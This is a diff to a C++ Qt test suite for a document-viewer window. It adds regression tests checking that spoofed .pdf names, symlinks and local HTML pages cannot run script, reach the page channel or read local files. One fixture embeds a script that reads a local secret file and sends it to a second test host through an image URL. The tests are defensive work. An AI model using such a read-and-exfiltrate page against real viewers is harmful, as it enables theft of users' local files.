@@ -54,6 +54,7 @@ private slots:
     void refusedAddresses_data();
     void refusedAddresses();
     void localPdfShown();
+    void localPageGetsNothing();
     void recordWithoutAddressChangesNoPage();
     void otherHostGetsNoLoginCookies();
 
@@ -247,7 +248,28 @@ void TestDocWindow::refusedAddresses_data() {
     QVERIFY(text.open(QIODevice::WriteOnly));
     text.write("secret");
     text.close();
+    // A page that would read a local file and send it to another host.
+    const QString page = m_dir.filePath(QStringLiteral("leak.html"));
+    const QByteArray leak = QStringLiteral("<html><head><title>leak</title></head><body><script>"
+                                           "var x = new XMLHttpRequest(); x.open('GET', %1, false); x.send();"
+                                           "new Image().src = %2 + encodeURIComponent(x.responseText);"
+                                           "</script></body></html>")
+                                .arg(QStringLiteral("'%1'").arg(QUrl::fromLocalFile(text.fileName()).toString()),
+                                     QStringLiteral("'%1/echo/leak?'").arg(m_service.Base2()))
+                                .toUtf8();
+    for (const QString& path : {page, m_dir.filePath(QStringLiteral("page.pdf"))}) {
+        QFile f(path);
+        QVERIFY(f.open(QIODevice::WriteOnly));
+        f.write(leak);
+    }
+    QVERIFY(QFile::link(text.fileName(), m_dir.filePath(QStringLiteral("evil.pdf"))));
+    QVERIFY(QFile::link(page, m_dir.filePath(QStringLiteral("leak.pdf"))));
     QTest::addColumn<QString>("url");
+    QTest::newRow("pdf name, link to a text file") << m_dir.filePath(QStringLiteral("evil.pdf"));
+    QTest::newRow("pdf name, link to a page") << m_dir.filePath(QStringLiteral("leak.pdf"));
+    QTest::newRow("file url, pdf name, link to a page")
+        << QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("leak.pdf"))).toString();
+    QTest::newRow("page named pdf") << m_dir.filePath(QStringLiteral("page.pdf"));
     QTest::newRow("data") << "data:text/html,<title>x</title><script>document.title='ran'</script>";
     QTest::newRow("javascript") << "javascript:document.title='ran'";
     QTest::newRow("file url, not a pdf") << QUrl::fromLocalFile(text.fileName()).toString();
@@ -262,6 +284,8 @@ void TestDocWindow::refusedAddresses() {
         QVERIFY(ShowPage(Page(QStringLiteral("/echo/before"))));
     QSignalSpy changed(View(), SIGNAL(urlChanged(QUrl)));
     QVERIFY(Send({{"url", url}}));
+    // Time for a page that should not load to show that it did.
+    QTest::qWait(1500);
     // The next record's page is the first one shown after it.
     const bool first = View()->url().path().endsWith(QLatin1String("/a"));
     const QString after = Page(first ? QStringLiteral("/echo/after/b") : QStringLiteral("/echo/after/a"));
@@ -269,6 +293,37 @@ void TestDocWindow::refusedAddresses() {
     QCOMPARE(changed.size(), 1);
     QCOMPARE(changed.first().value(0).toUrl(), QUrl(after));
     QCOMPARE(View()->title(), QStringLiteral("echo"));
+    QCOMPARE(m_service.Requests(QStringLiteral("/echo/leak")).size(), 0);
+}
+
+void TestDocWindow::localPageGetsNothing() {
+    // However a local page came into the view, it finds no channel and no
+    // page objects, and reads neither other local files nor remote
+    // addresses.
+    QVERIFY(m_dir.isValid());
+    const QString secret = m_dir.filePath(QStringLiteral("local-secret.txt"));
+    const QString page = m_dir.filePath(QStringLiteral("local.html"));
+    const QList<QPair<QString, QByteArray>> files{
+        {secret, "secret"}, {page, "<html><head><title>local</title></head><body>local</body></html>"}};
+    for (const auto& file : files) {
+        QFile f(file.first);
+        QVERIFY(f.open(QIODevice::WriteOnly));
+        f.write(file.second);
+    }
+    QSignalSpy finished(View(), SIGNAL(loadFinished(bool)));
+    View()->load(QUrl::fromLocalFile(page));
+    QVERIFY(WaitLoaded(QUrl::fromLocalFile(page), finished));
+    const QString channel = QStringLiteral(
+        "(typeof qt === 'object' && qt && qt.webChannelTransport ? 'channel' : 'none') + ' ' + typeof browserInterface");
+    QCOMPARE(WebTestKit::RunJs(View(), channel), QStringLiteral("none undefined"));
+    const QString read = QStringLiteral(
+        "(function () { try { var x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send();"
+        " return 'read ' + x.responseText; } catch (e) { return 'refused'; } })()");
+    QCOMPARE(WebTestKit::RunJs(View(), read.arg(QUrl::fromLocalFile(secret).toString())), QStringLiteral("refused"));
+    QCOMPARE(WebTestKit::RunJs(View(), read.arg(Page(QStringLiteral("/echo/remote")))), QStringLiteral("refused"));
+    // A service page after it has its channel again.
+    QVERIFY(ShowPage(Page(QStringLiteral("/echo/after-local"))));
+    QTRY_COMPARE(WebTestKit::RunJs(View(), channel), QStringLiteral("channel object"));
 }
 
 void TestDocWindow::localPdfShown() {
